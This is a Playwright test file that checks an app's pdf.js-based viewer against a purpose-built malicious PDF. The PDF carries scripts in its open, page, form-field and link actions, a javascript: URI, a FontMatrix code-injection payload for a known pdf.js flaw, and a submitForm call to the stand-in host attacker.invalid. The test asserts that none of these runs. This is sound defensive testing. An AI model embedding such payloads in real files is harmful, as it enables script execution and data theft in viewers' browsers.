import type { Request } from "playwright-core";
import { afterEach, describe, expect, it } from "vitest";
import { openApp, type AppSession } from "./harness";
import { DocinfoPage } from "./pages/DocinfoPage";
import { FileViewer } from "./pages/FileViewer";

let t: AppSession | undefined;
afterEach(async () => {
  await t?.close();
  t = undefined;
});

/** A PDF of the given objects (numbered from 1), with its cross-reference table worked out. */
function pdfOf(objects: string[]): Buffer {
  let out = "%PDF-1.7\n";
  const offsets: number[] = [];
  objects.forEach((body, i) => {
    offsets.push(Buffer.byteLength(out, "latin1"));
    out += `${i + 1} 0 obj\n${body}\nendobj\n`;
  });
  const xref = Buffer.byteLength(out, "latin1");
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const o of offsets) out += `${String(o).padStart(10, "0")} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, "latin1");
}

const stream = (content: string) =>
  `<< /Length ${content.length} >>\nstream\n${content}\nendstream`;

// Every road by which a file's code could run: scripts at opening, on the page, in a form field
// and in a link; a javascript: address; and a font matrix carrying code, as older releases
// compiled into the glyph drawing. Each sets the page's flag or opens a dialog if it ever runs.
const SCRIPT =
  "(window.__xss = 'pdf'; app.alert\\('pdf'\\); this.submitForm\\('https://attacker.invalid/'\\);)";
const HOSTILE = pdfOf([
  "<< /Type /Catalog /Pages 2 0 R /OpenAction 7 0 R /AA << /WC 7 0 R >> " +
    "/Names << /JavaScript << /Names [(run) 7 0 R] >> >> /AcroForm << /Fields [8 0 R] >> >>",
  "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
  "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Contents 6 0 R " +
    "/Resources << /Font << /F1 4 0 R /F2 5 0 R >> >> /Annots [8 0 R 9 0 R] /AA << /O 7 0 R /C 7 0 R >> >>",
  "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
  "<< /Type /Font /Subtype /Type3 /FontBBox [0 0 1000 1000] " +
    "/FontMatrix [0.001 0 0 0.001 0 (0\\); window.__xss = 'font'; alert\\(1\\); //)] " +
    "/CharProcs << /a 10 0 R >> /Encoding << /Type /Encoding /Differences [97 /a] >> " +
    "/FirstChar 97 /LastChar 97 /Widths [1000] /Resources << >> >>",
  stream("BT /F1 18 Tf 20 250 Td (Hostile test page) Tj ET BT /F2 24 Tf 20 200 Td (a) Tj ET"),
  `<< /Type /Action /S /JavaScript /JS ${SCRIPT} >>`,
  "<< /Type /Annot /Subtype /Widget /FT /Tx /T (name) /Rect [20 100 280 130] /P 3 0 R /F 4 " +
    "/DA (/F1 12 Tf 0 g) /AA << /K 7 0 R /F 7 0 R /V 7 0 R /C 7 0 R /Fo 7 0 R /E 7 0 R >> >>",
  "<< /Type /Annot /Subtype /Link /Rect [20 20 280 80] /Border [0 0 0] /F 4 " +
    "/A << /S /URI /URI (javascript:window.__xss='uri') /Next 7 0 R >> >>",
  stream("1000 0 0 0 1000 1000 d1 0 0 1000 1000 re f"),
]);

// A scanned page: a 64 x 64 fax (CCITT group 4) picture, all white as coded (each row is the row
// above, one bit), drawn black by its Decode array over most of the page, under a line of text.
const FAX_ROWS = 64;
const fax = Buffer.concat([
  Buffer.alloc(FAX_ROWS / 8, 0xff),
  Buffer.from([0x00, 0x10, 0x01]), // the end of the facsimile block
]).toString("latin1");
const SCANNED = pdfOf([
  "<< /Type /Catalog /Pages 2 0 R >>",
  "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
  "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Contents 4 0 R " +
    "/Resources << /Font << /F1 5 0 R >> /XObject << /Im1 6 0 R >> >> >>",
  stream("BT /F1 18 Tf 20 270 Td (Scanned page) Tj ET q 240 0 0 240 30 20 cm /Im1 Do Q"),
  "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
  `<< /Type /XObject /Subtype /Image /Width 64 /Height ${FAX_ROWS} /ColorSpace /DeviceGray ` +
    `/BitsPerComponent 1 /Decode [1 0] /Filter /CCITTFaxDecode ` +
    `/DecodeParms << /K -1 /Columns 64 /Rows ${FAX_ROWS} >> /Length ${fax.length} >>\nstream\n${fax}\nendstream`,
]);

/** "6.2.108" as [6, 2, 108], for comparing releases. */
const release = (v: string) => v.split(".").map(Number);
const atLeast = (v: string, min: string) => {
  const [a, b] = [release(v), release(min)];
  for (let i = 0; i < b.length; i++) if ((a[i] ?? 0) !== b[i]) return (a[i] ?? 0) > b[i];
  return true;
};

/** Signs in and opens the library's Leave Policy, served as the given PDF, in the viewer. */
async function openLeavePolicy(app: AppSession, pdf: Buffer): Promise<FileViewer> {
  await app.context.route(
    (url) => decodeURIComponent(url.pathname).endsWith("/Leave Policy.pdf"),
    (route) => route.fulfill({ status: 200, contentType: "application/pdf", body: pdf }),
  );
  await app.signIn("ravi", "Ravi@123", "KESTREL");
  await app.waitForScreen("Menu");
  const d = new DocinfoPage(app);
  await d.openFromMenu();
  await d.openCategory("HR Policies");
  await d.document("Leave Policy").click();
  return new FileViewer(app, "Leave Policy.pdf");
}

describe("the PDF viewer", () => {
  it("draws the page and runs none of its scripts, on a pdf.js without the script flaw", async () => {
    // No offline copy: every file the viewer asks for passes the routes below.
    t = await openApp({ serviceWorkers: "block" });
    const app = t;
    let dialogs = 0;
    app.page.on("dialog", (d) => {
      dialogs++;
      void d.dismiss();
    });
    const asked: string[] = [];
    app.context.on("request", (r: Request) => asked.push(r.url()));
    const viewer = await openLeavePolicy(app, HOSTILE);
    expect(await viewer.firstPageText()).toContain("Hostile test page");
    expect(await viewer.inkedPixels()).toBeGreaterThan(100);
    // Taps on the link, the form field and the rest of the page.
    const box = (await viewer.page(1).boundingBox())!;
    for (const [x, y] of [
      [0.5, 0.83],
      [0.5, 0.61],
      [0.2, 0.3],
      [0.5, 0.5],
    ]) {
      await app.page.mouse.click(box.x + box.width * x, box.y + box.height * y);
    }
    await viewer.button("Save file").waitFor();

    const flag = await app.page.evaluate(
      () => (window as unknown as { __xss?: unknown }).__xss ?? null,
    );
    expect({ flag, dialogs }).toEqual({ flag: null, dialogs: 0 });
    // pdf.js's scripting sandbox is never fetched, and nothing is sent anywhere.
    expect(asked.filter((u) => /sandbox|quickjs|attacker\.invalid|javascript:/i.test(u))).toEqual(
      [],
    );
    expect(await app.screen("Docinfo").count()).toBe(1);

    // The pdf.js that drew it: the worker's own header names its release.
    const version = await app.page.evaluate(async () => {
      const worker = performance
        .getEntriesByType("resource")
        .map((e) => e.name)
        .find((n) => /pdf\.worker/.test(n));
      if (!worker) return null;
      const text = await (await fetch(worker)).text();
      return /pdfjsVersion = (\d+\.\d+\.\d+)/.exec(text)?.[1] ?? null;
    });
    expect(version).not.toBeNull();
    // GHSA-hq66-cqwq-w95j: script execution from a malicious PDF, mended in 6.2.108.
    expect(atLeast(version!, "6.2.108"), `pdf.js ${version}`).toBe(true);
  });

  it("draws a scanned page's fax picture, whose decoder pdf.js fetches beside the app", async () => {
    t = await openApp({ serviceWorkers: "block" });
    const app = t;
    const asked: string[] = [];
    app.context.on("request", (r: Request) => asked.push(new URL(r.url()).pathname));
    const viewer = await openLeavePolicy(app, SCANNED);
    expect(await viewer.firstPageText()).toContain("Scanned page");
    // The picture covers 64 % of the page; the line of text alone inks a few hundredths of it.
    const { inked, all } = await viewer
      .page(1)
      .locator("canvas")
      .evaluate((c: HTMLCanvasElement) => {
        const data = c.getContext("2d")!.getImageData(0, 0, c.width, c.height).data;
        let n = 0;
        for (let i = 0; i < data.length; i += 4) if (data[i] < 100) n++;
        return { inked: n, all: c.width * c.height };
      });
    expect(inked / all).toBeGreaterThan(0.5);
    expect(asked).toContain("/pdfjs/jbig2.wasm");
  });
});
